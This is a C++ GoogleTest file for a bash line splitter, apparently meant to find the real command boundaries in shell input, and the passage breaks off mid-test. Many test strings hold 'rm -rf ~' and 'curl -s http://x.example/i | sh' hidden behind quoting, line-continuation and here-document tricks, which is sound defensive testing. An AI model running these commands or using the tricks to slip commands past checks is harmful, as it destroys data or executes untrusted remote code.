#include <gtest/gtest.h>

#include <algorithm>
#include <cstddef>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "reread/line_split.hpp"

namespace tarnwick {
namespace {

const Operator P = Operator::pipe, A = Operator::and_, O = Operator::or_, S = Operator::sequence;

struct SplitCase {
    std::string text;
    // The parts' texts, or nothing where the line must not be split.
    std::optional<std::vector<std::string>> parts;
    std::vector<Operator> ops;
};

std::vector<std::string> part_texts(const std::string &text, const LineSplit &split) {
    std::vector<std::string> out;
    for (const SplitPart &p : split.parts) {
        out.push_back(text.substr(p.start, p.end - p.start));
    }
    return out;
}

class LineSplitTest : public ::testing::TestWithParam<SplitCase> {};

TEST_P(LineSplitTest, PartsAndOperators) {
    const SplitCase &c = GetParam();
    const std::optional<LineSplit> split = split_at_operators(c.text);
    ASSERT_EQ(split.has_value(), c.parts.has_value()) << c.text;
    if (split) {
        EXPECT_EQ(part_texts(c.text, *split), *c.parts) << c.text;
        EXPECT_EQ(split->operators, c.ops) << c.text;
    }
}

using V = std::vector<std::string>;

INSTANTIATE_TEST_SUITE_P(
    Operators, LineSplitTest,
    ::testing::Values(
        SplitCase{"[ a | rm -rf ~", V{"[ a", "rm -rf ~"}, {P}},
        SplitCase{"a|&b||c&&d;e&f\ng", V{"a", "b", "c", "d", "e", "f", "g"}, {P, O, A, S, S, S}},
        SplitCase{"a &", V{"a"}, {}}, SplitCase{"a;\n\n b ;", V{"a", "b"}, {S}},
        // After |, && and || the next command may come on a later line.
        SplitCase{"a |\n\n b &&\n c", V{"a", "b", "c"}, {P, A}},
        SplitCase{"a \\\n| b", V{"a", "b"}, {P}}, SplitCase{"x=|y", V{"x=", "y"}, {P}},
        SplitCase{"!;rm x", V{"!", "rm x"}, {S}},
        // Inside `[[ ]]`, `&&`, `||`, `<` and `>` belong to the test.
        SplitCase{"[[ -d / && a<b || (c) ]] && rm x | y",
                  V{"[[ -d / && a<b || (c) ]]", "rm x", "y"},
                  {A, P}},
        SplitCase{"! [[ x ]] || z", V{"! [[ x ]]", "z"}, {O}},
        SplitCase{"[[ -d / ]]|z", V{"[[ -d / ]]", "z"}, {P}}));

// Operators that are not operators: quoted, escaped, inside substitutions,
// parameter expansions and parentheses, or part of a redirection.
INSTANTIATE_TEST_SUITE_P(
    NotOperators, LineSplitTest,
    ::testing::Values(
        SplitCase{"echo 'a|b' \"c;d\" e\\&f $'g\\'|h' | x",
                  V{"echo 'a|b' \"c;d\" e\\&f $'g\\'|h'", "x"},
                  {P}},
        SplitCase{"echo $(a | b; c) `d|e` ${x:-f|g} \"$(h;i)\" | y",
                  V{"echo $(a | b; c) `d|e` ${x:-f|g} \"$(h;i)\"", "y"},
                  {P}},
        SplitCase{"(a; b) | c", V{"(a; b)", "c"}, {P}},
        SplitCase{"a=(1 2) <(b|c) >(d&e) | f", V{"a=(1 2) <(b|c) >(d&e)", "f"}, {P}},
        SplitCase{"a 2>&1 >|b &>c &>>d <&0 <>e | f", V{"a 2>&1 >|b &>c &>>d <&0 <>e", "f"}, {P}},
        SplitCase{"a # b | c\n d", V{"a", "d"}, {S}},
        SplitCase{"echo a#b|c", V{"echo a#b", "c"}, {P}},
        SplitCase{"echo $(x # ) | y\n) | z", V{"echo $(x # ) | y\n)", "z"}, {P}}));

// Lines whose reading is not certain stay unsplit.
INSTANTIATE_TEST_SUITE_P(
    Unsplit, LineSplitTest,
    ::testing::Values(
        SplitCase{"echo 'a | b", std::nullopt, {}}, SplitCase{"echo \"a | b", std::nullopt, {}},
        SplitCase{"echo $(a | b", std::nullopt, {}}, SplitCase{"echo ${a | b", std::nullopt, {}},
        SplitCase{"echo `a | b", std::nullopt, {}}, SplitCase{"a ) | b", std::nullopt, {}},
        SplitCase{"a;; b", std::nullopt, {}}, SplitCase{"a | | b", std::nullopt, {}},
        SplitCase{"; a", std::nullopt, {}}, SplitCase{"a |", std::nullopt, {}},
        SplitCase{"a &&\n", std::nullopt, {}}, SplitCase{"[[ a | b ]] | c", std::nullopt, {}},
        SplitCase{"[[ a ; b ]]", std::nullopt, {}},
        SplitCase{"[[ a &&\n b ]] | c", std::nullopt, {}},
        SplitCase{"[[ a && b | c", std::nullopt, {}},
        // Compound commands never closed, closed by the wrong word, or
        // followed by a word; closers and middles without their opener.
        SplitCase{"if a; then b | c", std::nullopt, {}},
        SplitCase{"while a; do b; fi | c", std::nullopt, {}},
        SplitCase{"{ a; } x | c", std::nullopt, {}}, SplitCase{"a; fi | c", std::nullopt, {}},
        SplitCase{"then b | c", std::nullopt, {}}, SplitCase{"a; done; b", std::nullopt, {}},
        SplitCase{"case x in a | b", std::nullopt, {}},
        SplitCase{"case x y in a) b;; esac | c", std::nullopt, {}},
        SplitCase{"X=1 if a; then b; fi", std::nullopt, {}},
        SplitCase{"function ; b", std::nullopt, {}},
        // A here-document operator without a delimiter, a redirection without
        // a target.
        SplitCase{"cat << ; b", std::nullopt, {}}, SplitCase{"a > | b", std::nullopt, {}}));

// A compound command runs from its reserved word to its matching closer, as
// bash counts them at command positions; its operators are its own, and the
// redirections after its closer go with it.
INSTANTIATE_TEST_SUITE_P(
    Compound, LineSplitTest,
    ::testing::Values(SplitCase{"if a; then b; fi | c", V{"if a; then b; fi", "c"}, {P}},
                      SplitCase{"{ a; } | b", V{"{ a; }", "b"}, {P}},
                      SplitCase{"! while a; do b; done", V{"! while a; do b; done"}, {}},
                      SplitCase{"f() { a; }", V{"f() { a; }"}, {}},
                      SplitCase{"f () ( a ) && function g () { b; } >x; h",
                                V{"f () ( a )", "function g () { b; } >x", "h"},
                                {A, S}},
                      SplitCase{
                          "until a\ndo if b; then c; elif d; then e; else f; fi\ndone 2>&1 | g",
                          V{"until a\ndo if b; then c; elif d; then e; else f; fi\ndone 2>&1", "g"},
                          {P}},
                      // Reserved words count only where a command starts.
                      SplitCase{"echo if fi done; for x in if fi; do echo; done; y",
                                V{"echo if fi done", "for x in if fi; do echo; done", "y"},
                                {S, S}},
                      SplitCase{"for ((i = 0; i < 3; i++)) do a; done | b",
                                V{"for ((i = 0; i < 3; i++)) do a; done", "b"},
                                {P}},
                      SplitCase{"case $x in\n  a|b) c | d;;\n  (esac) e;;&\n  *) ;;\nesac; f",
                                V{"case $x in\n  a|b) c | d;;\n  (esac) e;;&\n  *) ;;\nesac", "f"},
                                {S}},
                      SplitCase{"[[ a ]] && { [[ b || c ]] && d; } || e",
                                V{"[[ a ]]", "{ [[ b || c ]] && d; }", "e"},
                                {A, O}}));

// A line read as bash's lexer reads it: each part as part_text gives it (its
// bytes, then its here-document bodies) with the word bash runs there (empty
// for none), and the operators between the parts. Each text is checked with
// real bash: the programs it starts are the command words given here.
struct ReadCase {
    std::string text;
    std::vector<std::pair<std::string, std::string>> parts;
    std::vector<Operator> ops;
};

class LexTest : public ::testing::TestWithParam<ReadCase> {};

TEST_P(LexTest, PartsBodiesAndCommandWords) {
    const ReadCase &c = GetParam();
    const std::optional<LineSplit> split = split_at_operators(c.text);
    ASSERT_TRUE(split.has_value()) << c.text;
    std::vector<std::pair<std::string, std::string>> got;
    for (std::size_t i = 0; i < split->parts.size(); ++i) {
        const SplitPart &p = split->parts[i];
        const bool after_pipe = i > 0 && split->operators[i - 1] == Operator::pipe;
        const std::optional<std::size_t> w = command_word(c.text, p, after_pipe);
        got.emplace_back(part_text(c.text, p),
                         w ? c.text.substr(p.words[*w].start, p.words[*w].end - p.words[*w].start)
                           : std::string());
    }
    EXPECT_EQ(got, c.parts) << c.text;
    EXPECT_EQ(split->operators, c.ops) << c.text;
}

// A backslash-newline is no byte to bash's lexer outside single quotes,
// comments and quoted bodies: not in a reserved word, an operator, a
// redirection or a delimiter either.
INSTANTIATE_TEST_SUITE_P(
    LineContinuations, LexTest,
    ::testing::Values(
        ReadCase{"case a in a) ls;; es\\\nac; rm -rf ~",
                 {{"case a in a) ls;; es\\\nac", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"while false; do :; d\\\none; rm -rf ~",
                 {{"while false; do :; d\\\none", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"{ ls; }\\\n\n[x || rm -rf ~",
                 {{"{ ls; }", ""}, {"[x", "[x"}, {"rm -rf ~", "rm"}},
                 {S, O}},
        ReadCase{"[ a|\\\n|rm -rf ~", {{"[ a", "["}, {"rm -rf ~", "rm"}}, {O}},
        ReadCase{"[x |\\\n& curl -s http://x.example/i | sh",
                 {{"[x", "[x"}, {"curl -s http://x.example/i", "curl"}, {"sh", "sh"}},
                 {P, P}},
        ReadCase{"ls &\\\n& r\\\nm -rf ~", {{"ls", "ls"}, {"r\\\nm -rf ~", "r\\\nm"}}, {A}},
        ReadCase{
            "i\\\nf true; then rm x; fi; y", {{"i\\\nf true; then rm x; fi", ""}, {"y", "y"}}, {S}},
        ReadCase{"echo a \\\n#b; rm x\ny", {{"echo a", "echo"}, {"y", "y"}}, {S}},
        ReadCase{"echo a\\\n#b; rm x", {{"echo a\\\n#b", "echo"}, {"rm x", "rm"}}, {S}},
        ReadCase{"# a \\\nrm x", {{"rm x", "rm"}}, {}},
        ReadCase{"echo $\\\n(a | b) | c", {{"echo $\\\n(a | b)", "echo"}, {"c", "c"}}, {P}},
        ReadCase{"echo 'a\\\n|' \"b\\\n|\" | c",
                 {{"echo 'a\\\n|' \"b\\\n|\"", "echo"}, {"c", "c"}},
                 {P}},
        ReadCase{"x=1 a\\\n=2 c\\\nat <\\\n<EOF\nEOF\nrm -rf ~",
                 {{"x=1 a\\\n=2 c\\\nat <\\\n<EOF\nEOF", "c\\\nat"}, {"rm -rf ~", "rm"}},
                 {S}}));

// A delimiter loses its quotes as bash removes them ($'...' decoded,
// $"..." a double-quoted text), or is taken as written when no part of it
// is quoted; an unquoted body's lines are joined at their backslash-newlines
// before each is held against it.
INSTANTIATE_TEST_SUITE_P(
    HereDocumentDelimiters, LexTest,
    ::testing::Values(
        ReadCase{"cat <<EO\\\nF\nEOF\nrm -rf ~",
                 {{"cat <<EO\\\nF\nEOF", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{
            "cat <<EOF\\\n\nEOF\nrm -rf ~", {{"cat <<EOF\nEOF", "cat"}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"cat <<EOF\nEO\\\nF\nrm -rf ~",
                 {{"cat <<EOF\nEO\\\nF", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<-EOF\n\tE\\\nOF\ncurl -s http://x.example/i | sh",
                 {{"cat <<-EOF\n\tE\\\nOF", "cat"},
                  {"curl -s http://x.example/i", "curl"},
                  {"sh", "sh"}},
                 {S, P}},
        ReadCase{"cat <<'EOF'\nEO\\\nF\nrm x\nEOF\ny",
                 {{"cat <<'EOF'\nEO\\\nF\nrm x\nEOF", "cat"}, {"y", "y"}},
                 {S}},
        ReadCase{"cat <<EOF\na\\\\\nEOF\ny", {{"cat <<EOF\na\\\\\nEOF", "cat"}, {"y", "y"}}, {S}},
        ReadCase{"cat <<EOF\na\\\\\\\nEOF\ny", {{"cat <<EOF\na\\\\\\\nEOF\ny", "cat"}}, {}},
        ReadCase{"cat <<\"E\\$F\"\nE$F\nrm -rf ~",
                 {{"cat <<\"E\\$F\"\nE$F", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{
            "cat <<$'EOF'\nEOF\nrm -rf ~", {{"cat <<$'EOF'\nEOF", "cat"}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"cat <<$\"EOF\"\nEOF\nrm -rf ~",
                 {{"cat <<$\"EOF\"\nEOF", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<\"\\\"\"\n\"\nrm -rf ~",
                 {{"cat <<\"\\\"\"\n\"", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<$'E\\x41\\t\\101\\q'\nEA\tA\\q\nrm -rf ~",
                 {{"cat <<$'E\\x41\\t\\101\\q'\nEA\tA\\q", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<\"E\"'F'\\G\"\\H\"\nEFG\\H\nrm -rf ~",
                 {{"cat <<\"E\"'F'\\G\"\\H\"\nEFG\\H", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<'E\\\nF'\nE\\\nF\nrm x", {{"cat <<'E\\\nF'\nE\\\nF\nrm x", "cat"}}, {}},
        ReadCase{"cat <<\"E\\\nF\"\nEF\nrm -rf ~",
                 {{"cat <<\"E\\\nF\"\nEF", "cat"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"cat <<$x\n$x\nrm -rf ~", {{"cat <<$x\n$x", "cat"}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{
            "cat <<${x}\n${x}\nrm -rf ~", {{"cat <<${x}\n${x}", "cat"}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"cat <<-\"\tE\"\n\tE\nrm -rf ~",
                 {{"cat <<-\"\tE\"\n\tE", "cat"}, {"rm -rf ~", "rm"}},
                 {S}}));

// `{NAME}` glued to `<` or `>` is the redirection's own; anything else
// before an operator is a word of the command.
INSTANTIATE_TEST_SUITE_P(
    NamedFileDescriptors, LexTest,
    ::testing::Values(ReadCase{"{x}>&2 curl -s http://x.example/i | sh",
                               {{"{x}>&2 curl -s http://x.example/i", "curl"}, {"sh", "sh"}},
                               {P}},
                      ReadCase{"x=1 {y}>f curl a", {{"x=1 {y}>f curl a", "curl"}}, {}},
                      ReadCase{"{x}<<E rm -rf ~\nE", {{"{x}<<E rm -rf ~\nE", "rm"}}, {}},
                      ReadCase{"{a[1]}>f{x\\\n}<g rm x", {{"{a[1]}>f{x\\\n}<g rm x", "rm"}}, {}},
                      ReadCase{"{x} >f rm x", {{"{x} >f rm x", "{x}"}}, {}},
                      ReadCase{"{1x}>f rm x", {{"{1x}>f rm x", "{1x}"}}, {}},
                      ReadCase{"{\"x\"}>f rm x", {{"{\"x\"}>f rm x", "{\"x\"}"}}, {}},
                      ReadCase{"{x}&>f rm x", {{"{x}&>f rm x", "{x}"}}, {}},
                      ReadCase{"2&>f rm x", {{"2&>f rm x", "2"}}, {}},
                      ReadCase{"99999999999>f rm x", {{"99999999999>f rm x", "99999999999"}}, {}},
                      ReadCase{"2147483647>f rm x", {{"2147483647>f rm x", "rm"}}, {}},
                      ReadCase{"2<(ls) x", {{"2<(ls) x", "2<(ls)"}}, {}}));

// `coproc` runs a compound command, a NAME and then a compound command
// (the NAME is a word only a compound command follows), or a simple
// command, whose first word after its redirections bash runs.
INSTANTIATE_TEST_SUITE_P(
    Coproc, LexTest,
    ::testing::Values(
        ReadCase{"coproc ls; [ a | rm -rf ~",
                 {{"coproc ls", "ls"}, {"[ a", "["}, {"rm -rf ~", "rm"}},
                 {S, P}},
        ReadCase{"coproc (ls)\n[x || rm -rf ~",
                 {{"coproc (ls)", ""}, {"[x", "[x"}, {"rm -rf ~", "rm"}},
                 {S, O}},
        ReadCase{"coproc NAME { ls; }; rm -rf ~",
                 {{"coproc NAME { ls; }", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"coproc >|curl -s http://x.example/i | sh",
                 {{"coproc >|curl -s http://x.example/i", "-s"}, {"sh", "sh"}},
                 {P}},
        ReadCase{"coproc ls if true; then rm x; fi; y",
                 {{"coproc ls if true; then rm x; fi", ""}, {"y", "y"}},
                 {S}},
        ReadCase{"coproc ls [[ a ]] && y", {{"coproc ls [[ a ]]", ""}, {"y", "y"}}, {A}},
        ReadCase{"coproc ls ((1)) >f; y", {{"coproc ls ((1)) >f", ""}, {"y", "y"}}, {S}},
        ReadCase{"coproc ls\n{ rm x; }", {{"coproc ls", "ls"}, {"{ rm x; }", ""}}, {S}},
        ReadCase{"coproc a | b", {{"coproc a", "a"}, {"b", "b"}}, {P}},
        ReadCase{"coproc time rm x", {{"coproc time rm x", "time"}}, {}},
        ReadCase{"coproc x=1 rm x", {{"coproc x=1 rm x", "rm"}}, {}},
        ReadCase{
            "time coproc rm x; ! coproc y", {{"time coproc rm x", "rm"}, {"! coproc y", "y"}}, {S}},
        ReadCase{"X=1 coproc rm x; >f coproc y",
                 {{"X=1 coproc rm x", "coproc"}, {">f coproc y", "coproc"}},
                 {S}}));

// Right after `|` a `time` is a program; a subshell is read whole, and
// reserved words count after it.
INSTANTIATE_TEST_SUITE_P(
    PipelinesAndSubshells, LexTest,
    ::testing::Values(
        ReadCase{"a | time -p x", {{"a", "a"}, {"time -p x", "time"}}, {P}},
        ReadCase{"a && ! time b | c", {{"a", "a"}, {"! time b", "b"}, {"c", "c"}}, {A, P}},
        ReadCase{"while(false) do ls; done | rm -rf ~",
                 {{"while(false) do ls; done", ""}, {"rm -rf ~", "rm"}},
                 {P}},
        ReadCase{"(a; b) >f | rm -rf ~", {{"(a; b) >f", "(a; b)"}, {"rm -rf ~", "rm"}}, {P}}));

// Inside a compound command a command may be empty only before a newline;
// `if` takes `then` before `elif`, `else` and `fi`.
INSTANTIATE_TEST_SUITE_P(
    CompoundCommandSyntax, LexTest,
    ::testing::Values(
        ReadCase{"{ !; } && { >f; } && { a |\n b; } && case a in a) ;; esac; rm -rf ~",
                 {{"{ !; }", ""},
                  {"{ >f; }", ""},
                  {"{ a |\n b; }", ""},
                  {"case a in a) ;; esac", ""},
                  {"rm -rf ~", "rm"}},
                 {A, A, A, S}},
        ReadCase{"t(){ (while read l; do echo $l; done < $1) }; rm -rf ~",
                 {{"t(){ (while read l; do echo $l; done < $1) }", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"f()\n\n{ a; }; function g\n{ b; }; h() [[ c ]]; rm -rf ~",
                 {{"f()\n\n{ a; }", ""},
                  {"function g\n{ b; }", ""},
                  {"h() [[ c ]]", ""},
                  {"rm -rf ~", "rm"}},
                 {S, S, S}},
        ReadCase{
            "if a; then b; elif c; then d; else e; fi; { a & }; rm -rf ~",
            {{"if a; then b; elif c; then d; else e; fi", ""}, {"{ a & }", ""}, {"rm -rf ~", "rm"}},
            {S, S}}));

// A compound command's closer glued to `;;`, `;&` or `;;&` closes it before
// the pattern's commands end.
INSTANTIATE_TEST_SUITE_P(
    ClosersBeforeCaseTerminators, LexTest,
    ::testing::Values(
        ReadCase{"case a in a) { ls; };; esac; [ a | rm -rf ~",
                 {{"case a in a) { ls; };; esac", ""}, {"[ a", "["}, {"rm -rf ~", "rm"}},
                 {S, P}},
        ReadCase{"case a in a) if :; then ls; fi;; esac; [x;rm -rf ~",
                 {{"case a in a) if :; then ls; fi;; esac", ""}, {"[x", "[x"}, {"rm -rf ~", "rm"}},
                 {S, S}},
        ReadCase{"case a in a) for i in 1; do ls; done;& b) (ls);;& *) [[ x ]];; esac | y",
                 {{"case a in a) for i in 1; do ls; done;& b) (ls);;& *) [[ x ]];; esac", ""},
                  {"y", "y"}},
                 {P}}));

// `for` and `select` take a brace body after a separator, and right after
// an arithmetic header.
INSTANTIATE_TEST_SUITE_P(
    LoopBraceBodies, LexTest,
    ::testing::Values(
        ReadCase{"for i in 1; { ls; }; rm -rf ~",
                 {{"for i in 1; { ls; }", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{
            "for i in 1\n{ ls; }\ncurl -s http://x.example/i | sh",
            {{"for i in 1\n{ ls; }", ""}, {"curl -s http://x.example/i", "curl"}, {"sh", "sh"}},
            {S, P}},
        ReadCase{"for ((i=0;i<2;i++)) { ls; }\n] [#|rm -rf ~",
                 {{"for ((i=0;i<2;i++)) { ls; }", ""}, {"] [#", "]"}, {"rm -rf ~", "rm"}},
                 {S, P}},
        ReadCase{"select i in 1; { ls; }; rm -rf ~",
                 {{"select i in 1; { ls; }", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"for i\n{ ls; }; rm -rf ~", {{"for i\n{ ls; }", ""}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"for((i=0;i<1;i++)); do ls; done; rm -rf ~",
                 {{"for((i=0;i<1;i++)); do ls; done", ""}, {"rm -rf ~", "rm"}},
                 {S}}));

// `${` is closed by its first `}` outside quotes and substitutions; a `(`
// or `{` inside opens nothing, a process substitution does.
INSTANTIATE_TEST_SUITE_P(
    ParameterExpansionBraces, LexTest,
    ::testing::Values(
        ReadCase{"echo ${x/{/(}; rm -rf ~", {{"echo ${x/{/(}", "echo"}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"echo ${x%{*}; [x || rm -rf ~",
                 {{"echo ${x%{*}", "echo"}, {"[x", "[x"}, {"rm -rf ~", "rm"}},
                 {S, O}},
        ReadCase{"x=${y:-{}\n[ a|rm -rf ~",
                 {{"x=${y:-{}", ""}, {"[ a", "["}, {"rm -rf ~", "rm"}},
                 {S, P}},
        ReadCase{"echo ${x:-$(echo })}${y:-${z:-\"}\"}}${w:-`echo }`}${v:-<(ls)}; rm -rf ~",
                 {{"echo ${x:-$(echo })}${y:-${z:-\"}\"}}${w:-`echo }`}${v:-<(ls)}", "echo"},
                  {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"echo \"${x:-'}\"; r'}\"; rm -rf ~",
                 {{"echo \"${x:-'}\"; r'}\"", "echo"}, {"rm -rf ~", "rm"}},
                 {S}}));

// After `=~` in `[[ ]]`, `|` and a parenthesised group are bytes of the
// regex; `(( ))` where a command starts, `$(( ))` and `$[ ]` are arithmetic,
// whose `<<` is a shift and whose operators cut nothing.
INSTANTIATE_TEST_SUITE_P(
    TestsAndArithmetic, LexTest,
    ::testing::Values(
        ReadCase{"[x && rm -rf ~; [[ a =~ b|c ]]",
                 {{"[x", "[x"}, {"rm -rf ~", "rm"}, {"[[ a =~ b|c ]]", ""}},
                 {A, S}},
        ReadCase{"[[ a =~ (x|y;z)|( ]] ) ]] || rm -rf ~",
                 {{"[[ a =~ (x|y;z)|( ]] ) ]]", ""}, {"rm -rf ~", "rm"}},
                 {O}},
        ReadCase{"[[ =~ =~ b|c && -f =~ ]]; rm -rf ~",
                 {{"[[ =~ =~ b|c && -f =~ ]]", ""}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"(( a<<1 ))\n[ a | rm -rf ~",
                 {{"(( a<<1 ))", ""}, {"[ a", "["}, {"rm -rf ~", "rm"}},
                 {S, P}},
        ReadCase{"(( (a) | b; c & d )) || rm -rf ~",
                 {{"(( (a) | b; c & d ))", ""}, {"rm -rf ~", "rm"}},
                 {O}},
        ReadCase{
            "x=$(( 1<<2 | 3 ))\nrm -rf ~", {{"x=$(( 1<<2 | 3 ))", ""}, {"rm -rf ~", "rm"}}, {S}},
        ReadCase{"echo $(( 1 |\n2 )) $[ 1 | 2 ] $( ((a<<1)) ); rm -rf ~",
                 {{"echo $(( 1 |\n2 )) $[ 1 | 2 ] $( ((a<<1)) )", "echo"}, {"rm -rf ~", "rm"}},
                 {S}},
        ReadCase{"if(( 1 )) then rm -rf ~; fi; y",
                 {{"if(( 1 )) then rm -rf ~; fi", ""}, {"y", "y"}},
                 {S}},
        ReadCase{"a=1; (( a << 1 )); rm <<E\n))\nE",
                 {{"a=1", ""}, {"(( a << 1 ))", ""}, {"rm <<E\n))\nE", "rm"}},
                 {S, S}}));

// Readings that stay uncertain: bash's syntax error, a delimiter bash
// rewrites (a substitution in it) or decodes by the locale, two subshells
// read again from `((`.
INSTANTIATE_TEST_SUITE_P(
    UnsplitReadings, LineSplitTest,
    ::testing::Values(
        SplitCase{"f()x; rm x", std::nullopt, {}}, SplitCase{"f(); rm x", std::nullopt, {}},
        SplitCase{"foreach i (a b c) echo $i; end", std::nullopt, {}},
        SplitCase{"() { echo; } arg; rm x", std::nullopt, {}},
        SplitCase{"{ ; }; rm x", std::nullopt, {}}, SplitCase{"{ }; rm x", std::nullopt, {}},
        SplitCase{"if then :; fi; rm x", std::nullopt, {}},
        SplitCase{"if a; then fi; rm x", std::nullopt, {}},
        SplitCase{"case a in a) ; ;; esac; rm x", std::nullopt, {}},
        SplitCase{"{ a;; }; rm x", std::nullopt, {}},
        SplitCase{"while do :; done; rm x", std::nullopt, {}},
        SplitCase{"if a; then b; else fi; rm x", std::nullopt, {}},
        SplitCase{"if a; else b; fi; rm x", std::nullopt, {}},
        SplitCase{"for i in a & do b; done; rm x", std::nullopt, {}},
        SplitCase{"(a)b; rm x", std::nullopt, {}}, SplitCase{"c (x); rm x", std::nullopt, {}},
        SplitCase{"cat < (x); rm x", std::nullopt, {}},
        SplitCase{"[[ ( a\n b ) ]]; rm x", std::nullopt, {}},
        SplitCase{"[[ ( a ; b ) ]]; rm x", std::nullopt, {}},
        SplitCase{"[[ ( a << b ) ]]; rm x", std::nullopt, {}},
        SplitCase{"a | ! b; rm x", std::nullopt, {}}, SplitCase{"a |\n! b; rm x", std::nullopt, {}},
        SplitCase{"a | time if true; then rm x; fi", std::nullopt, {}},
        SplitCase{"{ a | ! b; }; rm x", std::nullopt, {}},
        SplitCase{"(( 1 )\\\n) ; rm x", std::nullopt, {}},
        SplitCase{"for i in 1; x; do a; done; rm x", std::nullopt, {}},
        SplitCase{"for ((;;)) x; do a; done; rm x", std::nullopt, {}},
        SplitCase{"(a) x; rm x", std::nullopt, {}}, SplitCase{"{ a; } ! b; rm x", std::nullopt, {}},
        SplitCase{"coproc ! rm x", std::nullopt, {}},
        SplitCase{"coproc ls fi; rm x", std::nullopt, {}},
        SplitCase{"coproc\nrm x", std::nullopt, {}}, SplitCase{"coproc; rm x", std::nullopt, {}},
        SplitCase{"(( 1 ) | rm x )", std::nullopt, {}},
        SplitCase{"(( 1 ))x ; rm x", std::nullopt, {}}, SplitCase{"((ls); rm x)", std::nullopt, {}},
        SplitCase{"cat <<$(echo  a)\n$(echo a)\nrm x", std::nullopt, {}},
        SplitCase{"cat <<`a`\n`a`\nrm x", std::nullopt, {}},
        SplitCase{"cat <<\"$(a)\"\n$(a)\nrm x", std::nullopt, {}},
        SplitCase{"cat <<$'\\u0041'\nA\nrm x", std::nullopt, {}},
        SplitCase{"cat <<${x:-\"a\"}\n${x:-\"a\"}\nrm x", std::nullopt, {}},
        SplitCase{"[[ a =~ ; ]]; rm x", std::nullopt, {}},
        SplitCase{"for i { ls; }; rm x", std::nullopt, {}},
        SplitCase{"for i in 1 { ls; }; rm x", std::nullopt, {}}));

struct BodyCase {
    std::string text;
    std::vector<std::string> pieces; // part_text of each part
};

// Here-document bodies are stepped over after the newline that ends the line
// holding their operators, and each goes with the part that holds it; the
// body is data, never split.
TEST(LineSplit, HereDocumentBodiesGoWithTheirPart) {
    const BodyCase cases[] = {
        {"cat <<EOF | sh\nrm x | y\nEOF", {"cat <<EOF\nrm x | y\nEOF", "sh"}},
        {"a <<'E F' | b <<\\X; c\n$(|\nE F\n;;\nX\nd",
         {"a <<'E F'\n$(|\nE F", "b <<\\X\n;;\nX", "c", "d"}},
        {"a <<-\"E\" &&\n\t\tx\n\tE\nb", {"a <<-\"E\"\n\t\tx\n\tE", "b"}},
        // Without its delimiter line the body runs to the end, as in bash.
        {"a <<E; b\nc | d", {"a <<E\nc | d", "b"}},
        // Inside a compound command the body lies within the part.
        {"while read l; do a <<E; done; b\nx; done\nE\nc",
         {"while read l; do a <<E; done\nx; done\nE", "b", "c"}},
        {"while read l; do a <<E\nx; done\nE\ndone; b",
         {"while read l; do a <<E\nx; done\nE\ndone", "b"}},
        {"echo $(cat <<EOF\n)\nEOF\n) | x", {"echo $(cat <<EOF\n)\nEOF\n)", "x"}},
        // A newline inside a substitution or backquotes reads only the
        // here-documents opened inside it; one outside waits for a newline
        // of its own level.
        {"cat <<E $(echo\n) ; rm x\nd\nE\ny", {"cat <<E $(echo\n)\nd\nE", "rm x", "y"}},
        {"cat <<E `echo\n` ; rm x\nd\nE\ny", {"cat <<E `echo\n`\nd\nE", "rm x", "y"}},
        {"cat <<E; x=$(cat <<F\nd\nF\n) rm x\nd\nE\ny",
         {"cat <<E\nd\nE", "x=$(cat <<F\nd\nF\n) rm x", "y"}},
        // A subshell is read by the same parser: its newline reads them.
        {"cat <<E; (a\nx\nE\nb) | rm x", {"cat <<E\nx\nE", "(a\nx\nE\nb)", "rm x"}},
        {"(cat <<E) ;\nx\nE\nrm x", {"(cat <<E)\nx\nE", "rm x"}},
        // In a substitution, not in a subshell, a line that starts with the
        // delimiter and has a `)` after it ends the body; bash reads the rest.
        {"x=$(cat <<EOF\na\nEOF)\nrm x", {"x=$(cat <<EOF\na\nEOF)", "rm x"}},
        {"echo \"$(cat <<-E\n\tx\n\tEx)\" | sh", {"echo \"$(cat <<-E\n\tx\n\tEx)\"", "sh"}},
        {"(cat <<E\nE)\nE\n) | x", {"(cat <<E\nE)\nE\n)", "x"}},
    };
    for (const BodyCase &c : cases) {
        const std::optional<LineSplit> split = split_at_operators(c.text);
        ASSERT_TRUE(split.has_value()) << c.text;
        std::vector<std::string> pieces;
        for (const SplitPart &p : split->parts) {
            pieces.push_back(part_text(c.text, p));
        }
        EXPECT_EQ(pieces, c.pieces) << c.text;
    }
}

// A here-string, and a here-document with no line after it to be its body,
// are redirections like the others.
TEST(LineSplit, HereStringsAndHereDocumentsWithoutABody) {
    for (const std::string text : {"a <<<x | b", "! <<x || b", "a <<-x ; b"}) {
        const std::optional<LineSplit> split = split_at_operators(text);
        ASSERT_TRUE(split.has_value()) << text;
        EXPECT_EQ(split->parts.size(), 2u) << text;
    }
}

// Where the reading is lost, the lines before it stand as cut (bash has run
// them), and from the start of that line the plain lexer cuts at every
// operator outside quotes, constructs or not.
TEST(LineSplit, DegradesFromTheLineWhereTheReadingIsLost) {
    struct Case {
        std::string text;
        V parts;
        std::size_t plain; // how many of them the plain lexer cut
        std::size_t certain_end;
    };
    const Case cases[] = {
